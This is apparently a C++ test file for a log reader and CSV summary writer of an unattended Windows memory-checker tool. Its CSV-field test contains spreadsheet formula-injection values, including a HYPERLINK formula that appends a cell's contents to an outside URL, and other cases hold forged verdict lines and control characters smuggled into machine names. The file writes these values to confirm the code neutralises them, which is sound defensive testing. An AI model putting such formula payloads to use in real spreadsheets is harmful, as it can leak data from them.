#include <doctest/doctest.h>

#include <optional>
#include <string>
#include <vector>

#include "string_text_io.h"
#include "unattended/summary/fleet_summary.h"
#include "unattended_test_support.h"

namespace tvkdma {
namespace {

using testing::StringOutput;

// The machine and the time checked after each read come from this line. Its CRLF belongs to it:
// with those two characters cut off, the text is no log at all, rather than an incomplete one.
const std::string kHeader = "TvkDmaMemoryCheckerUnattended 1.0.0: run of 2026-12-25 20:30:00 UTC on PC1\r\n";
const std::string kReport = "Trevok TvkDma memory checker.\r\n-----------------------------\r\n\r\n";

TEST_CASE("a file read into its row's record") {
  struct Case {
    const char* name;
    std::string text;
    std::optional<LogState> state;  // nothing: not a log, and not begun as one
    std::optional<Verdict> verdict;
    const char* reason;
  };
  const std::string kVerdict0 = "TvkDmaMemoryCheckerUnattended: exit code 0: nothing to do";
  const std::string kVerdict3 = "TvkDmaMemoryCheckerUnattended: exit code 3: a risky layout is left as it is";
  const std::string kVerdict10 = "TvkDmaMemoryCheckerUnattended: exit code 10: not judged: WMI did not answer";
  const std::string kHeaderOf = "TvkDmaMemoryCheckerUnattended 1.0.0: run of 2026-12-25 20:30:00 UTC on ";
  // In UTF-16, low byte first: "TvkDmaMemoryCheckerUnattended 1", and a desktop.ini's text.
  std::string kUtf16Le, kUtf16Other;
  for (char c : std::string("TvkDmaMemoryCheckerUnattended 1")) kUtf16Le += std::string{c, '\0'};
  for (char c : std::string("[.ShellClassInfo]\r\n")) kUtf16Other += std::string{c, '\0'};
  const Case cases[] = {
      {"a whole log", kHeader + kReport + kVerdict0 + "\r\n", LogState::Verdict, Verdict::NothingToDo, nullptr},
      {"a log with LF line ends", kHeaderOf + "PC1\n" + kVerdict10 + "\n", LogState::Verdict, Verdict::WmiDidNotAnswer,
       nullptr},
      {"the header and the verdict alone", kHeader + kVerdict10 + "\r\n", LogState::Verdict, Verdict::WmiDidNotAnswer,
       nullptr},
      // What an editor may make of a log.
      {"a UTF-8 byte order mark", "\xEF\xBB\xBF" + kHeader + kVerdict0 + "\r\n", LogState::Verdict,
       Verdict::NothingToDo, nullptr},
      {"CR LF and LF mixed", kHeaderOf + "PC1\n" + kReport + kVerdict0 + "\n", LogState::Verdict, Verdict::NothingToDo,
       nullptr},
      {"an empty line after the verdict", kHeader + kVerdict0 + "\r\n\r\n", LogState::Verdict, Verdict::NothingToDo,
       nullptr},
      {"empty lines after the verdict, LF", kHeader + kVerdict0 + "\n\n\n", LogState::Verdict, Verdict::NothingToDo,
       nullptr},
      {"the words of 1.0.0 for 3010",
       kHeader + "TvkDmaMemoryCheckerUnattended: exit code 3010: updated: hwcontrol.exe was run with the new "
                 "settings; reboot the PC and run this program again to confirm\r\n",
       LogState::Verdict, Verdict::Updated, nullptr},
      // Incomplete: a disk that filled up, or a run still going.
      {"the header alone", kHeader, LogState::Incomplete, std::nullopt, nullptr},
      {"cut in the report", kHeader + "Trevok TvkDma mem", LogState::Incomplete, std::nullopt, nullptr},
      {"cut after the report", kHeader + kReport, LogState::Incomplete, std::nullopt, nullptr},
      {"cut inside the verdict", kHeader + kReport + kVerdict0.substr(0, 50), LogState::Incomplete, std::nullopt,
       nullptr},
      {"the verdict without its line end", kHeader + kReport + kVerdict0, LogState::Incomplete, std::nullopt, nullptr},
      {"the verdict without its line feed", kHeader + kReport + kVerdict0 + "\r", LogState::Incomplete, std::nullopt,
       nullptr},
      {"a verdict cut to a shorter code", kHeader + "TvkDmaMemoryCheckerUnattended: exit code 301\r\n",
       LogState::Incomplete, std::nullopt, nullptr},
      // Altered: what no run writes.
      {"a forged second verdict line", kHeader + kVerdict3 + "\r\n" + kVerdict0 + "\r\n", LogState::Altered,
       std::nullopt, "more than one verdict line"},
      {"the same verdict twice", kHeader + kVerdict0 + "\r\n" + kVerdict0 + "\r\n", LogState::Altered, std::nullopt,
       "more than one verdict line"},
      {"a verdict that is not the last line", kHeader + kVerdict0 + "\r\nmore\r\n", LogState::Altered, std::nullopt,
       "text after the verdict line"},
      {"text after the verdict, not ended", kHeader + kVerdict0 + "\r\nTrevok", LogState::Altered, std::nullopt,
       "text after the verdict line"},
      {"an earlier run's tail after the verdict", kHeader + kVerdict0 + "\r\n" + kReport, LogState::Altered,
       std::nullopt, "text after the verdict line"},
      // Begun as a log of this program, and of no form that it reads.
      {"a header of a version that is not digits and dots",
       "TvkDmaMemoryCheckerUnattended 1.1.0-beta: run of 2026-12-25 20:30:00 UTC on PC1\r\n" + kVerdict0 + "\r\n",
       LogState::UnknownForm, std::nullopt, "its first line is no header line of this program"},
      {"a CR in the machine name", kHeaderOf + "PC\r1\r\n" + kVerdict0 + "\r\n", LogState::UnknownForm, std::nullopt,
       "its first line is no header line of this program"},
      {"a NUL in the machine name", kHeaderOf + std::string("PC\0=1+1", 7) + "\r\n" + kVerdict0 + "\r\n",
       LogState::UnknownForm, std::nullopt, "the machine name is not a computer name"},
      {"a tab in the machine name", kHeaderOf + "PC\t1\r\n" + kVerdict0 + "\r\n", LogState::UnknownForm,
       std::nullopt, "the machine name is not a computer name"},
      {"a header without its line end", kHeader.substr(0, kHeader.size() - 2), LogState::UnknownForm, std::nullopt,
       "its first line is no header line of this program"},
      {"the retired script's log", kVerdict0 + "\r\n", LogState::UnknownForm, std::nullopt,
       "its first line is no header line of this program"},
      {"UTF-16 with its byte order mark", "\xFF\xFE" + kUtf16Le, LogState::UnknownForm, std::nullopt, "UTF-16 text"},
      {"UTF-16 without one", kUtf16Le, LogState::UnknownForm, std::nullopt, "UTF-16 text"},
      {"UTF-16, big end first", "\xFE\xFF" + std::string("\0T\0v", 4), LogState::UnknownForm, std::nullopt,
       "UTF-16 text"},
      {"a UTF-16 byte order mark alone", "\xFF\xFE", LogState::UnknownForm, std::nullopt, "UTF-16 text"},
      {"a log larger than any log", kHeader + std::string(kLogSizeLimit, 'x') + kVerdict0 + "\r\n",
       LogState::UnknownForm, std::nullopt, "larger than any log"},
      // As the walk hands it over: its first kLogSizeLimit + 1 bytes, a whole log's lines among them.
      {"larger than any log after a byte order mark", [&] {
         std::string start = "\xEF\xBB\xBF" + kHeader + kVerdict0 + "\r\n";
         while (start.size() < kLogSizeLimit + 1) start += "\n";
         return start;
       }(), LogState::UnknownForm, std::nullopt, "larger than any log"},
      // Empty, also as an editor saves an emptied file.
      {"an empty file", "", LogState::Empty, std::nullopt, nullptr},
      {"a byte order mark alone", "\xEF\xBB\xBF", LogState::Empty, std::nullopt, nullptr},
      // No log.
      {"notes", "notes\r\n", std::nullopt, std::nullopt, nullptr},
      {"a blank line", "\r\n", std::nullopt, std::nullopt, nullptr},
      {"the program's name in lower case", "tvkdmamemorycheckerunattended 1.0.0\r\n", std::nullopt, std::nullopt,
       nullptr},
      {"a large file that is no log", std::string(kLogSizeLimit + 1, 'x'), std::nullopt, std::nullopt, nullptr},
      // Other UTF-16 text, which Windows itself writes into folders.
      {"UTF-16 that is no log, with its byte order mark", "\xFF\xFE" + kUtf16Other, std::nullopt, std::nullopt,
       nullptr},
      {"UTF-16 that is no log, big end first", "\xFE\xFF" + std::string("\0[\0.", 4), std::nullopt, std::nullopt,
       nullptr},
  };
  for (const Case& c : cases) {
    CAPTURE(c.name);
    const std::optional<LogRecord> record = ReadLogRecord(c.text);
    REQUIRE(record.has_value() == c.state.has_value());
    if (!record) continue;
    CHECK(record->state == *c.state);
    CHECK(record->verdict == c.verdict);
    CHECK(std::string(record->reason == nullptr ? "" : record->reason) == (c.reason == nullptr ? "" : c.reason));
    const bool header = *c.state == LogState::Verdict || *c.state == LogState::Incomplete ||
                        *c.state == LogState::Altered;
    CHECK(std::string(record->machine) == (header ? "PC1" : ""));
    CHECK(std::string(record->time) == (header ? "2026-12-25 20:30:00" : ""));
  }
}

// A whole log of the run on `machine` that had nothing to do.
std::string SafeLogOn(const std::string& machine) {
  return "TvkDmaMemoryCheckerUnattended 1.0.0: run of 2026-12-25 20:30:00 UTC on " + machine +
         "\r\nTvkDmaMemoryCheckerUnattended: exit code 0: nothing to do\r\n";
}

TEST_CASE("the machine names a header may carry: what a Windows computer name can hold") {
  struct Case {
    const char* name;
    std::string machine;
    bool read;
  };
  const Case cases[] = {
      {"ASCII", "PC-01", true},
      {"names that a formula would begin with", "=1+1", true},
      {"a minus first", "-2+3", true},
      {"an at sign first", "@SUM(1+1)", true},
      {"a plus first", "+4+5", true},
      {"comma, ampersand, percent, blank", "LAB,2 R&D 100%", true},
      {"letters beyond ASCII (code page 1252)", "B\xDC" "RO", true},
      // 8 double-byte letters (Shift JIS) are 16 bytes, 31 are 62: still each its own log.
      {"8 double-byte letters, 16 bytes", "\x93\xfa\x96\x7b\x8c\xea\x82\xcc\x96\xbc\x91\x4f\x82\xc5\x82\xb7", true},
      {"31 double-byte letters, 62 bytes", std::string(62, '\x93'), true},
      {"63 bytes", std::string(63, 'x'), true},
      {"64 bytes", std::string(64, 'x'), false},
      {"a backslash", "PC\\1", false},
      {"a slash", "PC/1", false},
      {"a colon", "PC:1", false},
      {"a star", "PC*", false},
      {"a question mark", "PC?", false},
      {"a quote", "PC\"1", false},
      {"angle brackets", "<PC>", false},
      {"a bar", "PC|1", false},
      {"a DEL", "PC\x7F", false},
      {"a CR", std::string("PC\r1"), false},
  };
  for (const Case& c : cases) {
    CAPTURE(c.name);
    CAPTURE(c.machine);
    CHECK(IsComputerName(c.machine) == c.read);
    const std::optional<LogRecord> record = ReadLogRecord(SafeLogOn(c.machine));
    REQUIRE(record.has_value());
    if (c.read) {
      CHECK(record->state == LogState::Verdict);
      CHECK(std::string(record->machine) == c.machine);
    } else {
      CHECK(record->state == LogState::UnknownForm);
    }
  }
}

// Shift JIS, code page 932: the lead bytes of its double-byte letters.
bool IsShiftJisLeadByte(unsigned char byte) { return (byte >= 0x81 && byte <= 0x9F) || (byte >= 0xE0 && byte <= 0xFC); }

TEST_CASE("double-byte machine names: a letter's second byte may be a backslash or a bar") {
  struct Case {
    const char* name;
    std::string machine;
    bool inShiftJis;
    bool inSingleBytes;  // the same bytes in a code page of single bytes
  };
  const Case cases[] = {
      {"a letter ending in a backslash (0x95 0x5C)", "PC\x95\x5C", true, false},
      {"a letter ending in a bar (0x83 0x7C)", "\x83\x7C" "1", true, false},
      {"a backslash after the letter", "\x95\x5C\\", false, false},
      {"a lead byte without its second byte", "PC\x95", false, true},
      {"a control character as the second byte", std::string("\x95\x01", 2), false, false},
      {"31 letters, 62 bytes", [] {
         std::string name;
         for (int i = 0; i < 31; ++i) name += "\x95\x5C";
         return name;
       }(), true, false},
  };
  for (const Case& c : cases) {
    CAPTURE(c.name);
    CHECK(IsComputerName(c.machine, &IsShiftJisLeadByte) == c.inShiftJis);
    CHECK(IsComputerName(c.machine) == c.inSingleBytes);
    const std::optional<LogRecord> record = ReadLogRecord(SafeLogOn(c.machine), &IsShiftJisLeadByte);
    REQUIRE(record.has_value());
    CHECK((record->state == LogState::Verdict) == c.inShiftJis);
  }
}

TEST_CASE("the record of a file that cannot be read") {
  struct Case {
    FileAccess access;
    const char* reason;
  };
  const Case cases[] = {
      {FileAccess::HeldOpen, "held open by another program"},
      {FileAccess::AccessDenied, "access denied"},
      {FileAccess::NotOnDisk, "not a file on a disk"},
      {FileAccess::CannotOpen, "cannot be opened"},
      {FileAccess::ReadFailed, "a read failed"},
      {FileAccess::FolderUnreadable, "a folder whose files cannot be listed"},
  };
  for (const Case& c : cases) {
    CAPTURE(c.reason);
    const LogRecord record = UnreadableRecord(c.access);
    CHECK(record.state == LogState::Unreadable);
    CHECK(std::string(record.reason) == c.reason);
    CHECK(NeedsAttention(record));
  }
}

TEST_CASE("CSV fields: cells that run nothing") {
  struct Case {
    std::string field;
    const char* written;
  };
  const Case cases[] = {
      {"PC1", "PC1"},
      {"", ""},
      {"R&D 100%! (lab)", "R&D 100%! (lab)"},
      {"LAB,2", "\"LAB,2\""},
      {"LAB;2", "\"LAB;2\""},
      {"a \"quoted\" name", "\"a \"\"quoted\"\" name\""},
      {"\"", "\"\"\"\""},
      // Control characters shown, never written.
      {"two\r\nlines", "two??lines"},
      {"line\nfeed", "line?feed"},
      {std::string("PC\0" "1", 4), "PC?1"},
      {"a\ttab", "a?tab"},
      // What a spreadsheet would take for a formula: text with a "'" before it.
      {"=1+1", "\"'=1+1\""},
      {"-2+3", "\"'-2+3\""},
      {"+4+5", "\"'+4+5\""},
      {"@SUM(1+1)", "\"'@SUM(1+1)\""},
      {"=HYPERLINK(\"http://x/\"&A2,\"PC8\")", "\"'=HYPERLINK(\"\"http://x/\"\"&A2,\"\"PC8\"\")\""},
      {"\t=1+1", "\"'?=1+1\""},
      {"\r=1+1", "\"'?=1+1\""},
      {"-", "\"'-\""},
      {"PC=1+1", "PC=1+1"},
      {"2026-12-25 20:30:00", "2026-12-25 20:30:00"},
  };
  for (const Case& c : cases) {
    CAPTURE(c.field);
    StringOutput out;
    WriteCsvField(c.field, out);
    CHECK(out.str() == c.written);
  }
}

LogRecord Record(const char* machine, std::optional<Verdict> verdict, const char* fileName,
                 const char* time = "2026-12-25 20:30:00") {
  std::string text = std::string("TvkDmaMemoryCheckerUnattended 1.0.0: run of ") + time + " UTC on " + machine + "\n";
  std::optional<LogRecord> record = ReadLogRecord(text);
  REQUIRE(record.has_value());
  SetFileName(*record, fileName);
  record->state = verdict ? LogState::Verdict : LogState::Incomplete;
  record->verdict = verdict;
  return *record;
}

TEST_CASE("the summary: the machines not known to be safe first, each group by name") {
  std::vector<LogRecord> records = {
      Record("WAREHOUSE", Verdict::NothingToDo, "warehouse.log"),
      Record("kiosk", Verdict::NothingToJudge, "kiosk.log"),
      Record("OFFICE", Verdict::MemoryWasted, "office.log"),
      Record("RECEPTION", Verdict::Updated, "reception.log", "2026-12-24 08:00:00"),
      Record("basement", std::nullopt, "basement.log"),
      Record("LAB,2", Verdict::RiskyLayoutLeft, "lab 2.log"),
      Record("ARCHIVE", Verdict::WmiDidNotAnswer, "archive.log"),
      Record("ATTIC", Verdict::AbnormalAfterUpdate, "attic-new.log"),
      Record("attic", Verdict::NothingToDo, "attic-old.log"),
      Record("ATTIC", Verdict::AbnormalBeforeUpdate, "attic-a.log"),
      Record("VISTA", Verdict::UnsupportedSystem, "vista.log"),
      Record("R&D", Verdict::UpdateFailed, "R&D 100%!.log"),
  };
  CHECK(testing::SortedSummary(records) ==
        "machine,code,verdict,time of the run (UTC),log file\n"
        "ARCHIVE,10,not judged: WMI did not answer,2026-12-25 20:30:00,archive.log\n"
        "ATTIC,7,the run ended abnormally before any update,2026-12-25 20:30:00,attic-a.log\n"
        "ATTIC,9,the run ended abnormally after an update began: it may have been applied,2026-12-25 20:30:00,"
        "attic-new.log\n"
        "basement,,incomplete log,2026-12-25 20:30:00,basement.log\n"
        "\"LAB,2\",3,a risky layout is left as it is,2026-12-25 20:30:00,lab 2.log\n"
        "R&D,2,the update failed,2026-12-25 20:30:00,R&D 100%!.log\n"
        "RECEPTION,3010,updated: hwcontrol.exe was run with the new settings: reboot the PC and run this program "
        "again to confirm,2026-12-24 08:00:00,reception.log\n"
        "VISTA,11,not judged: not Windows XP 32-bit,2026-12-25 20:30:00,vista.log\n"
        "attic,0,nothing to do,2026-12-25 20:30:00,attic-old.log\n"
        "kiosk,5,nothing to judge: the driver is not installed or has 0 MB,2026-12-25 20:30:00,kiosk.log\n"
        "OFFICE,4,memory is wasted and left as it is,2026-12-25 20:30:00,office.log\n"
        "WAREHOUSE,0,nothing to do,2026-12-25 20:30:00,warehouse.log\n");
}

}  // namespace
}  // namespace tvkdma
